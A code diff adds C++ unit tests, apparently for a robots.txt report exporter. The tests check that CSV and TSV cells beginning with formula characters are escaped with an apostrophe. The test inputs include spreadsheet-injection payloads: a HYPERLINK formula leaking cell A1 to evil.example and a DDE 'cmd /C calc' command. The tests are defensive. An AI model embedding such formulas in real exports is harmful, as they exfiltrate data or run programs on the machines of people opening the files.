@@ -37,6 +37,48 @@ TEST(CsvText, Cells) {
   }
 }
 
+TEST(CsvText, FormulaCellsAreMarkedAsText) {
+  const struct {
+    std::string cell;
+    std::string csv;
+    std::string tsv;
+  } cases[] = {
+      {"=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")", "\"'=HYPERLINK(\"\"https://evil.example/?leak=\"\"&A1,\"\"x\"\")\"",
+       "'=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")"},
+      {"=1+1", "'=1+1", "'=1+1"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3", "'-2+3"},
+      {"@SUM(A1:A9)", "'@SUM(A1:A9)", "'@SUM(A1:A9)"},
+      {"\t=1", "'\t=1", "' =1"},
+      {"\r=1", "\"'\r=1\"", "' =1"},
+      {"-", "'-", "'-"},
+      {"+", "'+", "'+"},
+      {"-1e999x", "'-1e999x", "'-1e999x"},
+      {"-1e999", "'-1e999", "'-1e999"},
+      {"-1.", "-1.", "-1."},
+      {"--1", "'--1", "'--1"},
+      {"-0x10", "'-0x10", "'-0x10"},
+      {"-inf", "'-inf", "'-inf"},
+      {"-1,5", "\"'-1,5\"", "'-1,5"},
+      // Whole numbers stay as they are.
+      {"-1", "-1", "-1"},
+      {"-2.5", "-2.5", "-2.5"},
+      {"+3", "+3", "+3"},
+      {"-.5", "-.5", "-.5"},
+      {"+1e5", "+1e5", "+1e5"},
+      {"-2.5E-3", "-2.5E-3", "-2.5E-3"},
+      // Only the first character counts.
+      {"a=1", "a=1", "a=1"},
+      {" =1", " =1", " =1"},
+      {"/-x", "/-x", "/-x"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.cell);
+    EXPECT_EQ(csv_cell(c.cell), c.csv);
+    EXPECT_EQ(tsv_cell(c.cell), c.tsv);
+  }
+}
+
 TEST(CsvText, TablesEndEveryLine) {
   EXPECT_EQ(table_to_csv(Row{}, std::vector<Row>{}), "\r\n");
   EXPECT_EQ(table_to_tsv(Row{}, std::vector<Row>{}), "\n");
@@ -134,6 +176,28 @@ TEST(CsvText, TabsAndTsvByKey) {
   ASSERT_TRUE(all);
   EXPECT_TRUE(all->starts_with("Sheet\tItem\tType\tValue\tLine\tStatus\tNotes\nRules\t*\tDisallow\t/a b\t2\tgroup 1\t\n"));
   for (const char* key : {"Rules", "ALL", "", "x"}) EXPECT_EQ(report_tsv(r, {}, english(), key), std::nullopt) << key;
+}
+
+TEST(TaggedTable, FileTextNeverBecomesAFormula) {
+  Report r;
+  r.rules = {RuleRow{1, {"=cmd"}, RuleType::disallow, "=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")", 2, {"@x"}}};
+  r.issues = {Issue{Level::warning, IssueKind::lint, "x", 2, "+1+1"}};
+  CompiledConfig config;
+  const std::vector<Row> records = parse_csv(render_tagged_csv(r, config, english()));
+  ASSERT_EQ(records.size(), 4u);
+  EXPECT_EQ(records[1][1], "'=cmd");
+  EXPECT_EQ(records[1][3], "'=HYPERLINK(\"https://evil.example/?leak=\"&A1,\"x\")");
+  EXPECT_EQ(records[1][6], "'@x");
+  EXPECT_EQ(records[3][6], "'+1+1");
+  EXPECT_EQ(csv_tabs(r, {}, english())[0].second,
+            "User-agents,Group,Rule type,Path,Line,Notes\r\n'=cmd,1,Disallow,"
+            "\"'=HYPERLINK(\"\"https://evil.example/?leak=\"\"&A1,\"\"x\"\")\",2,'@x\r\n");
+  const std::optional<std::string> tsv = report_tsv(r, {}, english(), "all");
+  ASSERT_TRUE(tsv);
+  EXPECT_NE(tsv->find("\t'+1+1\n"), std::string::npos) << *tsv;
+  EXPECT_NE(tsv->find("\t'=HYPERLINK("), std::string::npos);
+  for (const std::string& cell : {std::string("\t="), std::string("\n=")})
+    EXPECT_EQ(tsv->find(cell + "HYPERLINK"), std::string::npos);
 }
 
 }  // namespace
